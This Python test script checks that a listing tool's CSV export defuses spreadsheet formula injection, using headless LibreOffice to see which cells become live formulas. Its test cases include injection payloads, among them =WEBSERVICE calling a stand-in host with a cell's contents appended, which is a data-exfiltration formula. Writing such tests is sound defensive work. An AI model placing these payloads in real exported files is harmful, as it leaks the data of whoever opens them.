#!/usr/bin/env python3
"""Opens quenteb-sort's CSV in a real spreadsheet engine (LibreOffice Calc,
headless) and checks what its cells became.

Entries whose text columns hold formulas are written with --csv,
--csv-spreadsheet and --csv-exact, and all three files are converted in one
soffice run to flat ODF spreadsheets, whose cells say whether they hold a
formula. In the guarded forms no cell may hold one and every text cell shows
its text led by "'"; the numbers stay numbers. The exact form must show live
formulas, so the check is known to see them.

Usage: csv_in_spreadsheet.py QUENTEB_SORT
Exits 77 (skipped) when soffice is not installed."""

import os
import shutil
import subprocess
import sys
import tempfile
import xml.etree.ElementTree as ET

TABLE = "{urn:oasis:names:tc:opendocument:xmlns:table:1.0}"
OFFICE = "{urn:oasis:names:tc:opendocument:xmlns:office:1.0}"
TEXT = "{urn:oasis:names:tc:opendocument:xmlns:text:1.0}"

HEADER = ["No", "ID", "Date", "Byte", "Ref", "T", "FileName", "SoftName"]
FORMULA_STARTS = ("=", "+", "-", "@", "\t", "\r")

# One entry per case: the column written, its text as the listing holds it,
# the text the CSV field stands for (the file name unpadded), and whether
# LibreOffice runs that text as a formula when it is written as it stands
# (Calc takes only "="; Excel takes "+", "-" and "@" too).
CASES = [
    ("ID", "=1+1", "=1+1", True),
    ("ID", "+1+1", "+1+1", False),
    ("ID", "-1+1", "-1+1", False),
    ("ID", "@SUM(1)", "@SUM(1)", False),
    ("Date", "=1+1", "=1+1", True),
    ("T", "=", "=", False),
    ("T", "-", "-", False),
    ("FileName", "=1+1", "=1+1", True),
    ("FileName", "=1   .5", "=1.5", True),
    ("FileName", "@A  .LZH", "@A.LZH", False),
    ("SoftName", '=HYPERLINK("http://x.io";"a")', '=HYPERLINK("http://x.io";"a")', True),
    ("SoftName", '=WEBSERVICE("http://x.io/"&B2)', '=WEBSERVICE("http://x.io/"&B2)', True),
    ("SoftName", "=1+1", "=1+1", True),
    ("SoftName", "+2+3", "+2+3", False),
    ("SoftName", "-2+3", "-2+3", False),
    ("SoftName", "@SUM(1,2)", "@SUM(1,2)", False),
    ("SoftName", "\t=1+1", "\t=1+1", False),
    ("SoftName", '="日本"&"語"', '="日本"&"語"', True),
    ("SoftName", 'ｶﾅ 日本,"quoted"', 'ｶﾅ 日本,"quoted"', False),
    ("SoftName", "plain title", "plain title", False),
]


def entry_line(no, byte, ref, columns):
    """A listing line in its fixed columns, as Shift-JIS bytes."""
    def field(name, width, default):
        text = columns.get(name, default).encode("cp932")
        return text + b" " * (width - len(text))
    return (b"%4d  " % no + field("ID", 8, "ID") + b" " + field("Date", 8, "91/04/12") + b" " +
            b"%7d %4d " % (byte, ref) + field("T", 1, "B") + b" " + field("FileName", 12, "FILE.LZH") +
            b" " + columns.get("SoftName", "title").encode("cp932"))


def shown(text):
    return "'" + text if text.startswith(FORMULA_STARTS) else text


def text_of(node):
    """The text of an ODF paragraph or span, its space runs and tabs included."""
    parts = [node.text or ""]
    for child in node:
        if child.tag == TEXT + "s":
            parts.append(" " * int(child.get(TEXT + "c", "1")))
        elif child.tag == TEXT + "tab":
            parts.append("\t")
        else:
            parts.append(text_of(child))
        parts.append(child.tail or "")
    return "".join(parts)


def cell_text(cell):
    return "\n".join(text_of(paragraph) for paragraph in cell.findall(TEXT + "p"))


def rows_of(path):
    """Every row's first eight cells: (formula or None, value type, value, text)."""
    rows = []
    for row in ET.parse(path).getroot().iter(TABLE + "table-row"):
        cells = []
        for cell in row.findall(TABLE + "table-cell"):
            repeated = int(cell.get(TABLE + "number-columns-repeated", "1"))
            entry = (cell.get(TABLE + "formula"), cell.get(OFFICE + "value-type"), cell.get(OFFICE + "value"),
                     cell_text(cell))
            cells.extend([entry] * min(repeated, len(HEADER) - len(cells)))
            if len(cells) >= len(HEADER):
                break
        if any(cell[1] for cell in cells):
            rows.append(cells)
    return rows


def main():
    if len(sys.argv) != 2:
        sys.exit(__doc__)
    program = sys.argv[1]
    soffice = shutil.which("soffice")
    if not soffice:
        print("soffice (Debian's libreoffice-calc-nogui) is not installed: skipped")
        return 77

    failures = []
    with tempfile.TemporaryDirectory() as work:
        listing = os.path.join(work, "cases.txt")
        with open(listing, "wb") as out:
            for no, (column, text, _, _) in enumerate(CASES, 1):
                out.write(entry_line(no, -no if no % 2 else no * 100, no, {column: text}) + b"\r\n")
        forms = {"guarded": ["--csv"], "spreadsheet": ["--csv-spreadsheet"], "exact": ["--csv-exact"]}
        csv_files = []
        for name, options in forms.items():
            path = os.path.join(work, name + ".csv")
            with open(path, "wb") as out:
                subprocess.run([program, "-k", "No", "-a", *options, listing], stdout=out, check=True)
            csv_files.append(path)

        # Comma, double quote, the charset from the file (a byte order mark
        # is read as one), from line 1; "quoted field as text" off and
        # "evaluate formulas" on, as a spreadsheet opening a file does.
        filter_options = "CSV:44,34,,1,,1033,false,true,false,false,false,-1,true"
        env = dict(os.environ, HOME=work, LANG="C.UTF-8", LC_ALL="C.UTF-8")
        subprocess.run([soffice, "-env:UserInstallation=file://" + os.path.join(work, "profile"), "--headless",
                        "--infilter=" + filter_options, "--convert-to", "fods", "--outdir", work, *csv_files],
                       env=env, check=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, timeout=240)

        for name in forms:
            rows = rows_of(os.path.join(work, name + ".fods"))
            if [cell[3] for cell in rows[0]] != HEADER:
                failures.append(f"{name}: header {[cell[3] for cell in rows[0]]}")
            if len(rows) != len(CASES) + 1:
                failures.append(f"{name}: {len(rows) - 1} rows for {len(CASES)} entries")
                continue
            for no, ((column, _, text, runs), row) in enumerate(zip(CASES, rows[1:]), 1):
                formula, value_type, _, shown_text = row[HEADER.index(column)]
                if name == "exact":
                    # What an unguarded CSV does: the spreadsheet runs the text.
                    if bool(formula) != runs:
                        failures.append(f"exact: {column} {text!r} became {formula or shown_text!r}")
                elif formula:
                    failures.append(f"{name}: {column} {text!r} became the live formula {formula!r}")
                elif (value_type, shown_text) != ("string", shown(text)):
                    failures.append(f"{name}: {column} {text!r} shows as {value_type} {shown_text!r}")
                numbers = [(row[i][0], row[i][1], row[i][2]) for i in (0, 3, 4)]
                expected = [(None, "float", str(no)), (None, "float", str(-no if no % 2 else no * 100)),
                            (None, "float", str(no))]
                if numbers != expected:
                    failures.append(f"{name}: entry {no}'s numbers are {numbers}")

    for failure in failures:
        print(failure)
    print(f"{len(CASES)} cases in 3 forms: " + ("FAILED" if failures else "no formula live in --csv or "
                                                 "--csv-spreadsheet, every one live in --csv-exact"))
    return 1 if failures else 0


if __name__ == "__main__":
    sys.exit(main())
